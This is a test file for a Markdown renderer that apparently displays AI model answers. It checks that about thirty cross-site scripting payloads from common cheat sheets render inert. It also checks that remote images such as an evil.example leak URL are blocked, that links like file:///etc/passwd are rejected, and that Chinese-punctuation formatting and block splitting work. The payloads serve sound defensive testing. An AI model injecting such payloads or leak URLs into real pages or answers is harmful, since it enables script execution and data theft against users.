// @vitest-environment jsdom
import { describe, expect, it } from "vitest";
import { isAllowedLink, isLocalImage, renderMarkdown, splitBlocks } from "./render";

/// Real payloads from the usual XSS cheat sheets, as a model answer might carry them.
const PAYLOADS = [
  "<script>window.__pwned=1</script>",
  "<SCRIPT SRC=//evil.example/x.js></SCRIPT>",
  '<img src=x onerror="window.__pwned=1">',
  "<img src=x onerror=window.__pwned=1//>",
  '<svg onload="window.__pwned=1"><circle r=1 /></svg>',
  "<svg><script>window.__pwned=1</script></svg>",
  '<svg><a xlink:href="javascript:window.__pwned=1"><text x=1 y=1>x</text></a></svg>',
  '<svg><animate onbegin="window.__pwned=1" attributeName=x dur=1s>',
  '<math><mtext><table><mglyph><style><img src=x onerror="window.__pwned=1">',
  '<body onload="window.__pwned=1">',
  '<iframe src="javascript:window.__pwned=1"></iframe>',
  '<iframe srcdoc="<script>parent.__pwned=1</script>"></iframe>',
  '<object data="javascript:window.__pwned=1"></object>',
  '<embed src="javascript:window.__pwned=1">',
  '<a href="javascript:window.__pwned=1">点我</a>',
  '<a href="JaVaScRiPt:window.__pwned=1">点我</a>',
  '<a href="&#106;avascript:window.__pwned=1">点我</a>',
  '<a href=" javascript:window.__pwned=1">点我</a>',
  "[点我](javascript:window.__pwned=1)",
  "[点我](javascript&#58;window.__pwned=1)",
  "![图](x\" onerror=\"window.__pwned=1)",
  '<details open ontoggle="window.__pwned=1">',
  '<input autofocus onfocus="window.__pwned=1">',
  '<form action="javascript:window.__pwned=1"><button>提交</button></form>',
  '<div style="background:url(javascript:window.__pwned=1)">x</div>',
  "<style>@import 'javascript:window.__pwned=1'; body{display:none}</style>",
  '<meta http-equiv="refresh" content="0;url=javascript:window.__pwned=1">',
  '<base href="javascript:/">',
  '<link rel="stylesheet" href="javascript:window.__pwned=1">',
  '<video><source onerror="window.__pwned=1"></video>',
  '<noscript><p title="</noscript><img src=x onerror=window.__pwned=1>">',
  "```html\n<script>window.__pwned=1</script>\n```",
];

const ATTR_EVENT = /^on/i;
const SCRIPT_URL = /^\s*(javascript|vbscript|data:text\/html)/i;

function dangers(html: string): string[] {
  const host = document.createElement("div");
  host.innerHTML = html;
  const found: string[] = [];
  for (const el of host.querySelectorAll("*")) {
    const tag = el.tagName.toLowerCase();
    if (["script", "iframe", "object", "embed", "base", "meta", "link", "style", "form"].includes(tag)) found.push(`<${tag}>`);
    for (const attr of el.attributes) {
      if (ATTR_EVENT.test(attr.name)) found.push(`${tag}[${attr.name}]`);
      if (["href", "src", "xlink:href", "action", "formaction", "data", "srcdoc"].includes(attr.name) && SCRIPT_URL.test(attr.value)) found.push(`${tag}[${attr.name}=${attr.value}]`);
      if (attr.name === "srcdoc") found.push(`${tag}[srcdoc]`);
      if (attr.name === "style" && /javascript:/i.test(attr.value)) found.push(`${tag}[style]`);
    }
  }
  return found;
}

describe("answers render inert", () => {
  it.each(PAYLOADS)("%s", (payload) => {
    const html = renderMarkdown(`模型的回答：\n\n${payload}\n\n结尾。`);
    expect(dangers(html)).toEqual([]);
    expect(html).toContain("模型的回答：");
  });

  it("keeps ordinary Markdown: GFM tables, strike, task lists, single line breaks", () => {
    const html = renderMarkdown("第一行\n第二行\n\n| 甲 | 乙 |\n|---|---|\n| 1 | 2 |\n\n~~删~~\n\n- [x] 完成\n\n[链接](https://example.com)");
    expect(html).toContain("第一行<br>第二行");
    expect(html).toContain("<table>");
    expect(html).toContain("<del>删</del>");
    expect(html).toMatch(/<input[^>]*type="checkbox"/);
    expect(html).toContain('<a href="https://example.com" target="_blank" rel="noopener noreferrer">链接</a>');
  });
});

describe("bold and strikethrough beside Chinese punctuation read as in the editor", () => {
  // What a plain CommonMark reader leaves as asterisks or tildes is marked
  // here; what is plain text to it stays plain beside Latin letters.
  it.each([
    ["前**“引号”**后。", "前<strong>“引号”</strong>后。"],
    ["他说**（括号）**里。", "他说<strong>（括号）</strong>里。"],
    ["以及**重点：**说明。", "以及<strong>重点：</strong>说明。"],
    ["书名**《红楼梦》**好", "书名<strong>《红楼梦》</strong>好"],
    ["注**【一】**见", "注<strong>【一】</strong>见"],
    ["前*「引」*后", "前<em>「引」</em>后"],
    ["前~~“引号”~~后。", "前<del>“引号”</del>后。"],
    ["版本2**（新）**3", "版本2<strong>（新）</strong>3"],
    ["a**“b”**c", "a**“b”**c"],
    ["**bold**text", "<strong>bold</strong>text"],
  ])("%s", (source, html) => {
    expect(renderMarkdown(source)).toBe(`<p>${html}</p>\n`);
  });
});

/// Every address in the HTML that the web view would load or follow.
function addresses(html: string): { images: string[]; links: string[]; loads: string[] } {
  const host = document.createElement("div");
  host.innerHTML = html;
  const images = [...host.querySelectorAll("img")].map((i) => i.getAttribute("src")).filter((v): v is string => v !== null);
  const links = [...host.querySelectorAll("[href]")].map((a) => a.getAttribute("href")!);
  const loads = [...host.querySelectorAll("*")].flatMap((el) =>
    [...el.attributes].filter((a) => ["src", "srcset", "poster", "background", "data", "ping", "xlink:href", "action", "formaction"].includes(a.name) && el.tagName !== "IMG").map((a) => `${el.tagName.toLowerCase()}[${a.name}]`),
  );
  return { images, links, loads };
}

describe("answers load nothing from the network and link only to the web and mail", () => {
  it.each([
    { name: "remote image in Markdown", md: "![图](https://evil.example/leak?q=正文)", images: [] },
    { name: "remote image in HTML", md: '<img src="http://evil.example/x.png" alt="图">', images: [] },
    { name: "protocol-relative image", md: '<img src="//evil.example/x.png">', images: [] },
    { name: "srcset", md: '<img src="data:image/png;base64,AAAA" srcset="https://evil.example/x.png 2x">', images: ["data:image/png;base64,AAAA"] },
    { name: "data image kept", md: "![点](data:image/png;base64,iVBORw0KGgo=)", images: ["data:image/png;base64,iVBORw0KGgo="] },
    { name: "local file image kept", md: "![图](quillbox-file://localhost/w/a.assets/p.png)", images: ["quillbox-file://localhost/w/a.assets/p.png"] },
    { name: "data that is not an image", md: '<img src="data:text/html,<script>1</script>">', images: [] },
    { name: "video, audio and poster", md: '<video src="https://evil.example/v.mp4" poster="https://evil.example/p.png"></video><audio src="https://evil.example/a.mp3"></audio>', images: [] },
    { name: "table background", md: '<table background="https://evil.example/bg.png"><tr><td background="https://evil.example/c.png">x</td></tr></table>', images: [] },
    { name: "svg image", md: '<svg><image href="https://evil.example/i.png"/></svg>', images: [] },
  ])("$name", ({ md, images }) => {
    const found = addresses(renderMarkdown(md));
    expect(found.images).toEqual(images);
    expect(found.loads).toEqual([]);
  });

  it.each([
    ["https://example.com/a", true],
    ["http://example.com", true],
    ["mailto:author@example.com", true],
    ["javascript:alert(1)", false],
    ["data:text/html,<b>x</b>", false],
    ["file:///etc/passwd", false],
    ["quillbox://localhost/index.html", false],
    ["quillbox-file://localhost/etc/passwd", false],
    ["//evil.example/x", false],
    ["第二章", false],
    ["#标题", false],
  ])("a link to %s is kept: %s", (href, kept) => {
    expect(isAllowedLink(href)).toBe(kept);
    const found = addresses(renderMarkdown(`[链接](${href.replace(/[()<> ]/g, encodeURIComponent)})`));
    expect(found.links).toEqual(kept ? [href.replace(/[()<> ]/g, encodeURIComponent)] : []);
  });

  it.each([
    ["data:image/gif;base64,R0lGOD", true],
    ["quillbox-file://localhost/a/b.png", true],
    ["quillbox-file://evil.example/a.png", false],
    ["https://evil.example/a.png", false],
    ["data:text/plain,x", false],
  ])("an image from %s loads: %s", (src, loads) => {
    expect(isLocalImage(src)).toBe(loads);
  });
});

describe("splitBlocks", () => {
  it.each([
    { name: "paragraphs", text: "甲\n\n乙\n\n\n丙", want: ["甲\n", "乙\n\n", "丙"] },
    { name: "no split inside a code fence", text: "```\na\n\nb\n```\n\nc", want: ["```\na\n\nb\n```\n", "c"] },
    { name: "tilde fence with a backtick fence inside", text: "~~~\n```\n\nx\n~~~\n\ny", want: ["~~~\n```\n\nx\n~~~\n", "y"] },
    { name: "indented continuation stays with its list item", text: "- a\n\n  续\n- b\n\nc", want: ["- a\n\n  续\n- b\n", "c"] },
    { name: "an unclosed fence keeps the rest", text: "x\n\n```\n\n\ny", want: ["x\n", "```\n\n\ny"] },
    { name: "one line", text: "只有一行", want: ["只有一行"] },
    { name: "a loose list stays one block", text: "引言\n\n1. 甲\n\n2. 乙\n\n- 丙\n\n段落\n\n- 丁", want: ["引言\n", "1. 甲\n\n2. 乙\n\n- 丙\n", "段落\n", "- 丁"] },
  ])("$name", ({ text, want }) => {
    const blocks = splitBlocks(text);
    expect(blocks).toEqual(want);
    expect(blocks.join("\n")).toBe(text);
  });

  it("renders the same blocks as the whole answer for a typical review", () => {
    const answer =
      "## 核心主张\n\n1. 第一条\n2. 第二条\n\n> 引用\n> 第二行\n\n| a | b |\n|---|---|\n| 1 | 2 |\n\n```js\nlet a = 1;\n\nlet b = 2;\n```\n\n" +
      "1. 松散的一条\n\n2. 又一条\n\n   续一段\n\n- 另一种列表\n\n**结论**：不足。";
    const whole = renderMarkdown(answer).replace(/\s+/g, "");
    const pieces = splitBlocks(answer).map(renderMarkdown).join("").replace(/\s+/g, "");
    expect(pieces).toBe(whole);
  });
});
